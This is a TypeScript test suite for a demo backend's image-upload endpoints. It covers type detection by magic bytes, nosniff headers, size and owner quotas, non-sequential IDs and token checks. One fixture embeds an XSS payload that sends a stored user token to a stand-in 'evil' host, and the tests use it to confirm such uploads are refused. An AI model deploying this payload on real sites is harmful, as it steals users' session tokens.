import { describe, expect, it } from 'vitest'
import { createBackend, type DemoBackend } from '../app'
import { get, post, postModule, TOKEN } from '../testRequests'
import { keepPicture, OWNER_MAX_BYTES, OWNER_MAX_PICTURES, STORE_FULL, UPLOAD_MAX_BYTES, UPLOADS_TOTAL_MAX_BYTES } from './shell'

const PNG = [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d]
const JPEG = [0xff, 0xd8, 0xff, 0xe0, 0, 0x10]
const GIF = [...'GIF89a'].map((c) => c.charCodeAt(0))
const WEBP = [...'RIFF\0\0\0\0WEBPVP8 '].map((c) => c.charCodeAt(0))
const HTML = [...'<script>fetch("//evil/?"+localStorage.getItem("brivo:USER_TOKEN"))</script>'].map((c) => c.charCodeAt(0))

/** A PNG signature padded to `size` bytes. */
function png(size: number): Uint8Array {
  const bytes = new Uint8Array(size)
  bytes.set(PNG)
  return bytes
}

const file = (bytes: number[] | Uint8Array, name: string, type: string) => {
  const form = new FormData()
  form.append(
    'file',
    new File([bytes instanceof Uint8Array ? (bytes as Uint8Array<ArrayBuffer>) : Uint8Array.from(bytes)], name, { type }),
  )
  return form
}

const common = (backend: DemoBackend, form: FormData, token = TOKEN) =>
  post(backend, '/api/common/upload', form, token ? { token } : {})
const modulePicture = (backend: DemoBackend, form: FormData) => postModule(backend, 'url3', 'Public&a=uploadImg', form)

/** The path of a stored picture, from either upload's reply. */
const pathOf = (json: Record<string, unknown> | undefined) => new URL(String((json?.data as { url: string }).url)).pathname

describe('picture uploads', () => {
  it.each([
    ['a PNG', PNG, 'a.png', 'image/png', 'image/png'],
    ['a JPEG sent as text/html', JPEG, 'x.html', 'text/html', 'image/jpeg'],
    ['a GIF sent with no type', GIF, 'x', '', 'image/gif'],
    ['a WebP', WEBP, 'a.webp', 'image/webp', 'image/webp'],
  ])('%s is kept and served as its real picture type, not sniffed, shown inline', async (_, bytes, name, declared, served) => {
    const backend = createBackend()
    for (const upload of [common, modulePicture]) {
      const a = await upload(backend, file(bytes, name, declared))
      expect(a.json).toMatchObject({ msg: '上传成功', data: { url: expect.stringMatching(/\/uploads\/[0-9a-f]{32}$/) } })
      const res = await backend.fetch(new Request(`http://localhost:3000${pathOf(a.json)}`))
      expect([
        res.headers.get('content-type'),
        res.headers.get('x-content-type-options'),
        res.headers.get('content-disposition'),
      ]).toEqual([served, 'nosniff', 'inline'])
      expect(new Uint8Array(await res.arrayBuffer())).toEqual(Uint8Array.from(bytes))
    }
  })

  it.each([
    ['an HTML page sent as a picture', file(HTML, 'x.html', 'image/png'), '只能上传JPG、PNG、GIF或WebP图片'],
    ['an HTML page sent as itself', file(HTML, 'x.html', 'text/html'), '只能上传JPG、PNG、GIF或WebP图片'],
    [
      'an SVG',
      file(
        [...'<svg xmlns="http://www.w3.org/2000/svg"/>'].map((c) => c.charCodeAt(0)),
        'a.svg',
        'image/svg+xml',
      ),
      '只能上传JPG、PNG、GIF或WebP图片',
    ],
    [
      'a RIFF that is not WebP',
      file(
        [...'RIFF\0\0\0\0WAVEfmt '].map((c) => c.charCodeAt(0)),
        'a.webp',
        'image/webp',
      ),
      '只能上传JPG、PNG、GIF或WebP图片',
    ],
    ['a PNG one byte past 10 MB', file(png(UPLOAD_MAX_BYTES + 1), 'big.png', 'image/png'), '图片不能超过10MB'],
    ['no file', new FormData(), '请选择图片'],
  ])('%s is refused in each upload envelope and nothing is kept', async (_, form, msg) => {
    const backend = createBackend()
    expect((await common(backend, form)).json).toMatchObject({ code: 0, msg })
    expect((await modulePicture(backend, form)).json).toMatchObject({ status: 0, msg })
    expect(backend.state.uploads.size).toBe(0)
  })

  it('the common upload wants a member token; the module upload keeps its wire form without one', async () => {
    const backend = createBackend()
    expect((await common(backend, file(PNG, 'a.png', 'image/png'), '')).json).toMatchObject({ code: 0, msg: '请先登录' })
    expect((await common(backend, file(PNG, 'a.png', 'image/png'), 'forged')).json).toMatchObject({ code: 0, msg: '请先登录' })
    const ok = await common(backend, file(PNG, 'a.png', 'image/png'))
    expect(ok.json).toEqual({
      code: 1,
      msg: '上传成功',
      data: { url: expect.any(String) },
      url: (ok.json?.data as { url: string }).url,
    })
    expect((await modulePicture(backend, file(PNG, 'a.png', 'image/png'))).json).toEqual({
      status: 1,
      msg: '上传成功',
      data: { url: expect.any(String) },
    })
  })

  it('ids do not run in sequence, so pictures cannot be listed by counting', async () => {
    const backend = createBackend()
    const ids = []
    for (let i = 0; i < 3; i++) ids.push(pathOf((await modulePicture(backend, file(PNG, 'a.png', 'image/png'))).json))
    expect(new Set(ids).size).toBe(3)
    expect((await get(backend, '/uploads/u1001')).status).toBe(404)
  })

  it('anonymous 10 MB uploads from one address past its quota push out only that address’s own pictures', async () => {
    const backend = createBackend()
    const mine = pathOf((await common(backend, file(PNG, 'me.png', 'image/png'))).json)
    const kept = OWNER_MAX_BYTES / UPLOAD_MAX_BYTES
    const theirs = []
    for (let i = 0; i <= kept; i++)
      theirs.push(pathOf((await modulePicture(backend, file(png(UPLOAD_MAX_BYTES), 'a.png', 'image/png'))).json))
    const served = async (path: string) => (await get(backend, path)).status
    expect(await served(mine)).toBe(200)
    expect(await Promise.all(theirs.map(served))).toEqual([404, ...Array<number>(kept).fill(200)])
  }, 20_000)

  it(`an owner keeps ${OWNER_MAX_PICTURES} pictures, however small, their oldest going first`, async () => {
    const backend = createBackend()
    const paths = []
    for (let i = 0; i <= OWNER_MAX_PICTURES; i++)
      paths.push(pathOf((await common(backend, file(PNG, 'a.png', 'image/png'))).json))
    expect(backend.state.uploads.size).toBe(OWNER_MAX_PICTURES)
    expect([(await get(backend, paths[0]!)).status, (await get(backend, paths.at(-1)!)).status]).toEqual([404, 200])
  })

  it(`with ${UPLOADS_TOTAL_MAX_BYTES / 1024 / 1024} MB kept in all, an upload is refused and nobody's picture goes`, async () => {
    const backend = createBackend()
    const owners = UPLOADS_TOTAL_MAX_BYTES / OWNER_MAX_BYTES
    for (let o = 0; o < owners; o++)
      for (let i = 0; i < OWNER_MAX_BYTES / UPLOAD_MAX_BYTES; i++)
        keepPicture(backend.state, {
          id: `p${o}-${i}`,
          type: 'image/png',
          bytes: png(UPLOAD_MAX_BYTES),
          owner: `member:${500 + o}`,
        })
    const before = [...backend.state.uploads.keys()]
    expect(before).toHaveLength(20)
    const big = () => file(png(UPLOAD_MAX_BYTES), 'a.png', 'image/png')
    expect((await common(backend, big())).json).toMatchObject({ code: 0, msg: STORE_FULL })
    expect((await modulePicture(backend, big())).json).toMatchObject({ status: 0, msg: STORE_FULL })
    expect([...backend.state.uploads.keys()]).toEqual(before)
  }, 20_000)
})
